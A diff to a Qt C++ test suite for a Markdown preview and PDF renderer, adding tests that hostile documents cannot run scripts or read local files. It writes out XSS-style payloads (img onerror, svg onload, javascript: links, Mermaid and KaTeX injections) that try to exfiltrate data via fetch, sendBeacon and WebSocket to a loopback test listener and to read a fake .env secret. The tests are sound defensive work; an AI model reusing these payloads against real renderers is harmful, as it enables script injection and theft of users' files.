@@ -8,6 +8,7 @@
 #include "test_main.h"
 #include "ui/webengine_helpers.h"
 
+#include <QApplication>
 #include <QDir>
 #include <QDirIterator>
 #include <QFile>
@@ -52,6 +53,7 @@ public:
     }
 
     bool start() { return server_.listen(QHostAddress::LocalHost); }
+    quint16 port() const { return server_.serverPort(); }
     QString url(const QString& path) const {
         return QStringLiteral("http://127.0.0.1:%1%2").arg(server_.serverPort()).arg(path);
     }
@@ -155,6 +157,22 @@ public:
             return false;
         }
         return loaded_->takeFirst().at(0).toBool();
+    }
+
+    // The answer of a script in the page, or nothing when none came in time.
+    QVariant evaluate(const QString& script) {
+        // Shared, because the answer may come after a wait that gave up.
+        const auto answer = std::make_shared<std::optional<QVariant>>();
+        const auto keep = [answer](const QVariant& value) { *answer = value; };
+        if (preview_ != nullptr) {
+            preview_->evaluate_script(script, keep);
+        } else {
+            pdf_->evaluate_script(script, keep);
+        }
+        if (!QTest::qWaitFor([&answer] { return answer->has_value(); }, page_ms)) {
+            return {};
+        }
+        return answer->value();
     }
 
 private:
@@ -302,8 +320,13 @@ private Q_SLOTS:
         }
 
         // Outside the document's folder, where a document has no business.
-        secret_ = root + QStringLiteral("/privado/secreto.html");
+        secret_dir_ = root + QStringLiteral("/privado");
+        secret_ = secret_dir_ + QStringLiteral("/secreto.html");
         write_bytes(secret_, secret_page);
+        env_ = secret_dir_ + QStringLiteral("/app.env");
+        write_bytes(env_, "CLAVE_SECRETA=SECRETO\n");
+        write_bytes(secret_dir_ + QStringLiteral("/datos.json"), "{\"clave\": \"SECRETO\"}");
+        write_bytes(secret_dir_ + QStringLiteral("/estilo.css"), ".x { content: 'SECRETO'; }");
 
         // A file of the offline cache, as the pages refer to them: by file: URL.
         cache_script_ = vendor_dir() + QStringLiteral("/prueba/desde-cache.js");
@@ -332,9 +355,6 @@ private Q_SLOTS:
              QStringLiteral("<script src='%1'></script>")
                  .arg(server_.url(QStringLiteral("/remoto.js"))),
              QStringLiteral("window.desde_red === 'red'")},
-            {"a style sheet beside the document",
-             QStringLiteral("<link rel='stylesheet' href='estilo.css'>"),
-             QStringLiteral("getComputedStyle(document.body).marginLeft === '37px'")},
             {"a picture beside the document", QStringLiteral("<img id='dibujo' src='dibujo.png'>"),
              QStringLiteral("document.getElementById('dibujo').naturalWidth === 7")},
             {"a font beside the document",
@@ -532,11 +552,16 @@ private Q_SLOTS:
         QCOMPARE(evaluate(preview, QStringLiteral("window.sigue")).toString(),
                  QStringLiteral("sí"));
 
+        // A link to another file goes to the link handler; the page stays.
+        QList<QUrl> followed;
+        preview->set_link_handler([&followed](const QUrl& url) { followed.append(url); });
         preview->run_script(QStringLiteral("document.getElementById('otra').click();"));
-        QVERIFY(surface.wait_load());
-        QCOMPARE(preview->widget()->property("title").toString(), QStringLiteral("Otra"));
-        QCOMPARE(evaluate(preview, QStringLiteral("document.URL")).toString(),
-                 file_url(folder_ + QStringLiteral("/otra.html")));
+        QTRY_COMPARE(followed, QList<QUrl>{QUrl::fromLocalFile(folder_ + QStringLiteral("/otra.html"))});
+        QCOMPARE(preview->widget()->property("title").toString(), QStringLiteral("Grande"));
+        QCOMPARE(evaluate(preview, QStringLiteral("document.getElementById('texto').textContent"))
+                     .toString(),
+                 text);
+        preview->set_link_handler({});
     }
 
     void long_pages_skip_offscreen_blocks_data() {
@@ -682,7 +707,8 @@ private Q_SLOTS:
             "```mermaid\ngraph TD\n  A[Inicio] --> B[Fin]\n```\n\n"
             "```python\ndef saluda(nombre):\n    return f\"Hola, {nombre}\"  # comentario\n```\n"));
         // Every library comes from the cache, nothing from the network.
-        QVERIFY(!result.html.contains(QStringLiteral("https:")));
+        QVERIFY(!result.html.contains(QStringLiteral("='https:")));
+        QVERIFY(result.html.contains(QStringLiteral("style-src 'unsafe-inline' file:;")));
         QCOMPARE(result.html.count(QStringLiteral("src='file:")) +
                      result.html.count(QStringLiteral("href='file:")),
                  6);
@@ -899,12 +925,272 @@ private Q_SLOTS:
         QCOMPARE(settled_body(updated.preview()), settled_body(loaded.preview()));
     }
 
+    // A document's raw HTML may not load a script or a style sheet of a
+    // local file, beside it or anywhere else: its text would show through.
+    // The offline copies of the libraries load (page_resources_load).
+    void local_scripts_and_style_sheets_of_a_document_are_refused_data() {
+        QTest::addColumn<bool>("pdf");
+        QTest::addColumn<QString>("markup");
+        // A script expression whose value the page reports once it has loaded.
+        QTest::addColumn<QString>("seen");
+        QTest::addColumn<QString>("refused");
+
+        const struct {
+            const char* name;
+            QString markup;
+            QString seen;
+            QString refused;
+        } rows[] = {
+            {"a style sheet beside the document",
+             QStringLiteral("<link rel='stylesheet' href='estilo.css'>"),
+             QStringLiteral("getComputedStyle(document.body).marginLeft"), QStringLiteral("0px")},
+            {"a style sheet imported from a local file",
+             QStringLiteral("<style>@import url('estilo.css');</style>"),
+             QStringLiteral("getComputedStyle(document.body).marginLeft"), QStringLiteral("0px")},
+            {"a script beside the document", QStringLiteral("<script src='ataque.js'></script>"),
+             QStringLiteral("String(window.desde_documento)"), QStringLiteral("undefined")},
+            {"a KEY=value file as a script",
+             QStringLiteral("<script>window.onerror = function (m) { window.error_visto = m; };"
+                            "</script><script src='%1'></script>")
+                 .arg(file_url(env_)),
+             QStringLiteral("String(window.error_visto)"), QStringLiteral("undefined")},
+        };
+        for (const bool pdf : {false, true}) {
+            for (const auto& row : rows) {
+                QTest::addRow("%s in the %s", row.name, pdf ? "PDF page" : "preview")
+                    << pdf << row.markup << row.seen << row.refused;
+            }
+        }
+    }
+
+    void local_scripts_and_style_sheets_of_a_document_are_refused() {
+        QFETCH(bool, pdf);
+        QFETCH(QString, markup);
+        QFETCH(QString, seen);
+        QFETCH(QString, refused);
+
+        Surface surface(pdf);
+        QVERIFY(surface.valid());
+        server_.requests.clear();
+        // The load event comes once every script and style sheet has loaded
+        // or failed.
+        const QString page = page_head(server_) + markup +
+                             QStringLiteral("<script>window.addEventListener('load', function () {"
+                                            " report('visto', %1); });</script></body></html>")
+                                 .arg(seen);
+        QVERIFY(surface.load(page, base_));
+        QTRY_VERIFY2_WITH_TIMEOUT(!server_.reports(QStringLiteral("visto")).isEmpty(),
+                                  qPrintable(server_.requests.join(QLatin1Char(' '))), page_ms);
+        QCOMPARE(server_.reports(QStringLiteral("visto")), QStringList{refused});
+    }
+
+    void hostile_documents_do_nothing_data() {
+        QTest::addColumn<bool>("pdf");
+        QTest::addColumn<QString>("markdown");
+        // What the test clicks once the page is in, as a user would; empty
+        // for nothing.
+        QTest::addColumn<QString>("click");
+        // A script expression that is true if the document got at anything.
+        QTest::addColumn<QString>("leaked");
+
+        // What each door would run: it marks the page, and sends word out
+        // every way a page can.
+        const QString server = server_.url(QString());
+        const QString payload =
+            QStringLiteral("document.title='hackeado';"
+                           "try{fetch('%1/robado?fetch');}catch(e){}"
+                           "try{navigator.sendBeacon('%1/robado?beacon','x');}catch(e){}"
+                           "try{new WebSocket('ws://127.0.0.1:%2/robado');}catch(e){}"
+                           "try{window.open('%1/robado?ventana');}catch(e){}"
+                           "try{localStorage.setItem('robado','1');}catch(e){}")
+                .arg(server)
+                .arg(server_.port());
+        const QString hacked = QStringLiteral("document.title === 'hackeado'");
+        const QString stylesheet_read = QStringLiteral(
+            "Array.prototype.some.call(document.styleSheets, function (s) {"
+            " try { return Array.prototype.some.call(s.cssRules, function (r) {"
+            "  return r.cssText.indexOf('SECRETO') >= 0; }); } catch (e) { return false; } })");
+        const QString frame_read = QStringLiteral(
+            "Array.prototype.some.call(document.querySelectorAll('iframe,object'),"
+            " function (f) { try { return f.contentDocument.body.innerHTML.indexOf('SECRETO') >="
+            " 0; } catch (e) { return false; } })");
+        write_bytes(folder_ + QStringLiteral("/ataque.js"), payload.toUtf8());
+        write_bytes(secret_dir_ + QStringLiteral("/ataque.js"), payload.toUtf8());
+
+        const struct {
+            const char* name;
+            QString markdown;
+            QString click;
+            QString leaked;
+        } rows[] = {
+            {"an inline script", QStringLiteral("<script>%1</script>").arg(payload), {}, hacked},
+            {"a script of a local file",
+             QStringLiteral("<script src='%1'></script>")
+                 .arg(file_url(secret_dir_ + QStringLiteral("/ataque.js"))),
+             {},
+             hacked},
+            {"a script beside the document", QStringLiteral("<script src='ataque.js'></script>"),
+             {}, hacked},
+            {"a module importing a local file as JSON",
+             QStringLiteral("<script type='module'>import('%1', {with: {type: 'json'}})"
+                            ".then(function (m) { document.title = 'hackeado'; "
+                            "fetch('%2/robado?' + JSON.stringify(m.default)); });</script>")
+                 .arg(file_url(secret_dir_ + QStringLiteral("/datos.json")), server),
+             {},
+             hacked},
+            {"a KEY=value file as a script",
+             QStringLiteral("<script src='%1'></script>").arg(file_url(env_)), {},
+             QStringLiteral("typeof CLAVE_SECRETA !== 'undefined'")},
+            {"an img onerror", QStringLiteral("<img src='nada.png' onerror=\"%1\">").arg(payload),
+             {}, hacked},
+            {"an svg onload", QStringLiteral("<svg onload=\"%1\"></svg>").arg(payload), {},
+             hacked},
+            {"a javascript: link", QStringLiteral("<a id='pulsar' href=\"javascript:%1\">x</a>")
+                                       .arg(payload),
+             QStringLiteral("#pulsar"), hacked},
+            {"a meta refresh",
+             QStringLiteral("<meta http-equiv='refresh' content='0;url=%1/robado?meta'>")
+                 .arg(server),
+             {}, QStringLiteral("!document.getElementById('marca')")},
+            {"a base element",
+             QStringLiteral("<base href='%1/'><img src='robado.png'>").arg(server), {},
+             QStringLiteral("document.baseURI.indexOf('127.0.0.1') >= 0")},
+            {"a picture from the listener", QStringLiteral("![x](%1/robado.png)").arg(server),
+             {}, QStringLiteral("false")},
+            {"a form", QStringLiteral("<form action='%1/robado'><button id='pulsar'>x</button>"
+                                      "</form>")
+                           .arg(server),
+             QStringLiteral("#pulsar"), QStringLiteral("!document.getElementById('marca')")},
+            {"a link to the listener", QStringLiteral("<a id='pulsar' href='%1/robado?enlace'>x</a>").arg(server),
+             QStringLiteral("#pulsar"), QStringLiteral("!document.getElementById('marca')")},
+            {"a link to a local file",
+             QStringLiteral("<a id='pulsar' href='%1'>x</a>").arg(file_url(secret_)), QStringLiteral("#pulsar"),
+             QStringLiteral("!document.getElementById('marca')")},
+            {"a local style sheet",
+             QStringLiteral("<link rel='stylesheet' href='%1'>")
+                 .arg(file_url(secret_dir_ + QStringLiteral("/estilo.css"))),
+             {}, stylesheet_read},
+            {"an @import of a local style sheet",
+             QStringLiteral("<style>@import url('%1');</style>")
+                 .arg(file_url(secret_dir_ + QStringLiteral("/estilo.css"))),
+             {}, stylesheet_read},
+            {"a frame and an object of a local file",
+             QStringLiteral("<iframe src='%1'></iframe><object data='%1' type='text/html'>"
+                            "</object>")
+                 .arg(file_url(secret_)),
+             {}, frame_read},
+            {"a Mermaid label with markup",
+             QStringLiteral("```mermaid\ngraph TD\n  A[\"<img src=x onerror=\\\"%1\\\">\"] --> B\n"
+                            "```")
+                 .arg(QStringLiteral("document.title='hackeado'")),
+             {}, hacked},
+            {"a Mermaid click to a javascript: address",
+             QStringLiteral("```mermaid\ngraph TD\n  A --> B\n  click A "
+                            "\"javascript:document.title='hackeado'\"\n```"),
+             QStringLiteral(".mermaid .node"), hacked},
+            {"a KaTeX \\href to a javascript: address",
+             QStringLiteral("$\\href{javascript:document.title='hackeado'}{pulsa}$"),
+             QStringLiteral(".katex a"), hacked},
+        };
+        for (const bool pdf : {false, true}) {
+            for (const auto& row : rows) {
+                QTest::addRow("%s in the %s", row.name, pdf ? "PDF page" : "preview")
+                    << pdf << row.markdown + QStringLiteral("\n\n<p id='marca'>marca</p>\n")
+                    << row.click << row.leaked;
+            }
+        }
+    }
+
+    // Rendered pages of hostile documents, with the real libraries: each
+    // door a document's raw HTML, a diagram or a formula might open to read
+    // the user's files or send anything out. The listener on 127.0.0.1
+    // hears nothing, no window opens, the page stays the one it was given
+    // and its text shows.
+    void hostile_documents_do_nothing() {
+        QFETCH(bool, pdf);
+        QFETCH(QString, markdown);
+        QFETCH(QString, click);
+        QFETCH(QString, leaked);
+        const QString missing = copy_real_libraries();
+        if (!missing.isEmpty()) {
+            QSKIP(qPrintable(QStringLiteral("%1 is missing; scripts/fetch-test-assets puts the "
+                                            "real page libraries there.")
+                                 .arg(missing)));
+        }
+
+        const int windows = QApplication::topLevelWidgets().size();
+        Surface surface(pdf);
+        QVERIFY(surface.valid());
+        server_.requests.clear();
+        const QString page = MarkdownRenderer().render_html(markdown).html;
+        QVERIFY(surface.load(page, base_));
+        QTRY_VERIFY_WITH_TIMEOUT(
+            surface.evaluate(QStringLiteral("!!document.getElementById('marca')")).toBool(),
+            page_ms);
+        if (!click.isEmpty()) {
+            QTRY_VERIFY_WITH_TIMEOUT(
+                surface.evaluate(QStringLiteral("!!document.querySelector(\"%1\")").arg(click))
+                    .toBool(),
+                libraries_ms);
+            surface.evaluate(QStringLiteral("document.querySelector(\"%1\").dispatchEvent("
+                                            "new MouseEvent('click', {bubbles: true})); true")
+                                 .arg(click));
+        }
+        // Nothing can tell that nothing happened: the page's own clock runs
+        // on for a while, with every timer and handler of the document's
+        // that could have fired, and the listener gets its turn after.
+        surface.evaluate(QStringLiteral(
+            "setTimeout(function () { window.sosiego = true; }, 1000); true"));
+        QTRY_VERIFY_WITH_TIMEOUT(surface.evaluate(QStringLiteral("window.sosiego === true")).toBool(),
+                                 page_ms);
+        QTest::qWait(200);
+
+        QVERIFY2(server_.requests.isEmpty(), qPrintable(server_.requests.join(QLatin1Char(' '))));
+        QCOMPARE(QApplication::topLevelWidgets().size(), windows);
+        QCOMPARE(surface.evaluate(leaked), QVariant(false));
+        QVERIFY(surface.evaluate(QStringLiteral("document.body.innerText.indexOf('marca') >= 0"))
+                    .toBool());
+        QCOMPARE(surface.evaluate(QStringLiteral(
+                                      "(function(){try{return localStorage.getItem('robado');}"
+                                      "catch(e){return null;}})()")),
+                 QVariant());
+    }
+
+    // What makes the test above mean anything: the listener hears a page
+    // that nothing guards, and the real libraries run under the policy.
+    void hostile_documents_do_nothing_controls() {
+        const QString missing = copy_real_libraries();
+        if (!missing.isEmpty()) {
+            QSKIP(qPrintable(QStringLiteral("%1 is missing; scripts/fetch-test-assets puts the "
+                                            "real page libraries there.")
+                                 .arg(missing)));
+        }
+        Surface surface(false);
+        QVERIFY(surface.valid());
+        server_.requests.clear();
+        QVERIFY(surface.load(page_head(server_) +
+                                 QStringLiteral("<script>report('abierta', 'si');</script>"
+                                                "</body></html>"),
+                             base_));
+        QTRY_VERIFY_WITH_TIMEOUT(!server_.reports(QStringLiteral("abierta")).isEmpty(), page_ms);
+
+        QVERIFY(surface.load(MarkdownRenderer()
+                                 .render_html(QStringLiteral(
+                                     "$a^2$\n\n```mermaid\ngraph TD\n  A --> B\n```\n\n"
+                                     "```python\nx = 1\n```\n"))
+                                 .html,
+                             base_));
+        QTRY_VERIFY_WITH_TIMEOUT(libraries_done(surface.preview()), libraries_ms);
+    }
+
 private:
     LoopbackServer server_;
     QString temp_;
     QString folder_;
     QUrl base_;
     QString secret_;
+    QString secret_dir_;
+    QString env_;
     QString cache_script_;
 };
 
